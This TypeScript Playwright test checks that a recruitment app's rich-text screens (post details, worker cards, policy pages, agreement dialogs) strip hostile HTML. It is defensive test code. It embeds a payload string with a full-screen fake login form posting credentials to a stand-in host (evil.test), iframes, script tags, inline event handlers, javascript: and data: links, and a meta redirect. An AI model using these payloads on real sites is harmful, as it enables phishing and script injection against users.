// Hostile rich text on every screen that shows HTML from the server: a publisher's fake login form
// laid over the whole screen, frames, styles, scripts and handlers are put, unchecked, into a
// recruitment post, a worker card and the service's text pages; each screen must show the words
// and nothing that asks for input, embeds a page, runs, restyles or covers the screen.
import assert from 'node:assert/strict'
import { test } from 'node:test'
import type { Locator, Page } from 'playwright-core'
import { front, phoneContext } from './support/browser'
import { journey, onScreen } from './support/journey'

const j = journey()

const MARK = '账号异常请重新登录'
const HOSTILE = [
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff" class="van-overlay" id="app">',
  `<form action="https://evil.test/steal" method="post"><p>${MARK}</p>`,
  '<input name="mobile" placeholder="手机号"><input type="password" name="pass"><button type="submit">登录</button>',
  '<select><option>a</option></select><textarea>t</textarea></form>',
  '<iframe src="https://evil.test/"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<object data="https://evil.test/x"></object><embed src="https://evil.test/x">',
  '<style>*{display:none!important}</style><p style="position:absolute;top:0;left:0;width:100vw;height:100vh">盖住</p>',
  '<img src="/nothing.png" onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">点我</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据</a>',
  '<svg><script>window.__pwned=1</script><circle r="900" onload="window.__pwned=1"/></svg>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css">',
  '<script>window.__pwned=1</script><p onclick="window.__pwned=1"><b>正文</b></p>',
  '</div>',
].join('')

const FORBIDDEN = 'form, input, button, select, textarea, option, iframe, frame, object, embed, script, style, svg, meta, base, link, [style], [class], [id], [srcdoc]'

/** The rich-text area holds the words and nothing hostile; nothing of it covers the screen. */
async function assertHarmless(page: Page, area: Locator, where: string) {
  await area.getByText(MARK).waitFor()
  const found = await area.evaluate((root, selector) => {
    const bad = [...root.querySelectorAll(selector)].map((el) => el.outerHTML.slice(0, 80))
    const handlers = [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].filter((a) => /^on/i.test(a.name)).map((a) => a.name))
    const placed = [...root.querySelectorAll('*')].filter((el) => getComputedStyle(el).position !== 'static').map((el) => el.tagName)
    const links = [...root.querySelectorAll('a[href]')].map((a) => a.getAttribute('href')).filter((href) => !/^(https?|mailto|tel):/i.test(href ?? ''))
    // The screen's top left corner (its bar) and bottom right corner are not under the rich text.
    const corners = [document.elementFromPoint(4, 4), document.elementFromPoint(innerWidth - 4, innerHeight - 4)].filter((el) => el && root.contains(el)).length
    return { bad, handlers, placed, links, corners, pwned: (window as unknown as { __pwned?: number }).__pwned, base: document.querySelector('base')?.outerHTML ?? '' }
  }, FORBIDDEN)
  assert.deepEqual(found, { bad: [], handlers: [], placed: [], links: [], corners: 0, pwned: undefined, base: '' }, where)
  assert.ok(!page.url().includes('evil.test'), `${where}: the page stayed in the app`)
}

test('hostile rich text is harmless on every screen that shows it', async () => {
  const post = (await j.api('/api/info/index', { page: 1 })).data.list[0]
  const card = (await j.api('/api/worker/index', { page: 1 })).data.list[0]
  assert.ok(post?.id && card?.id, 'the demo data has a post and a worker card')
  const put = await fetch(j.server.url + '/__test/rich-text', {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ html: HOSTILE, post_id: post.id, card_id: card.id }),
  })
  assert.equal(put.status, 200)

  const context = await phoneContext(j.browser)
  const page = await context.newPage()
  // A link that escaped would open a page: none may.
  context.on('page', (opened) => assert.fail(`a page opened: ${opened.url()}`))

  // The recruitment detail: the post's content.
  await page.goto(`${j.server.url}/#/pages/recruitment/recruitment-detail/recruitment-detail?id=${post.id}`)
  await assertHarmless(page, onScreen(page, 'pages/recruitment/recruitment-detail/recruitment-detail').locator('.rich-text'), 'recruitment detail')

  // The worker card detail shows its introduction as plain text: the markup is words, not elements.
  await page.goto(`${j.server.url}/#/pages/findjob/findjob-detail/findjob-detail?id=${card.id}`)
  const intro = onScreen(page, 'pages/findjob/findjob-detail/findjob-detail').locator('.intro')
  await intro.getByText('<form', { exact: false }).waitFor()
  assert.equal(await intro.locator('*').count(), 0, 'worker card introduction has no elements')

  // The information pages (privacy policy, user terms, about us).
  for (const type of [1, 2, 3]) {
    await page.goto(`${j.server.url}/#/pages/me/agreement/agreement?type=${type}`)
    await page.reload()
    await assertHarmless(page, onScreen(page, 'pages/me/agreement/agreement').locator('.rich-text'), `information page ${type}`)
  }

  // The agreement dialogs under the login and registration forms.
  for (const route of ['pages/login/login', 'pages/login/register']) {
    for (const link of ['用户协议', '隐私政策']) {
      await page.goto(`${j.server.url}/#/${route}`)
      await page.reload()
      await onScreen(page, route).getByRole('link', { name: link }).click()
      const dialog = page.locator('.agreement-dialog:visible')
      await assertHarmless(page, dialog.locator('.rich-text'), `${route} ${link}`)
      await dialog.getByRole('button', { name: '拒绝' }).click()
      await dialog.waitFor({ state: 'hidden' })
    }
  }

  assert.equal(await front(page).count(), 1)
  await context.close()
})
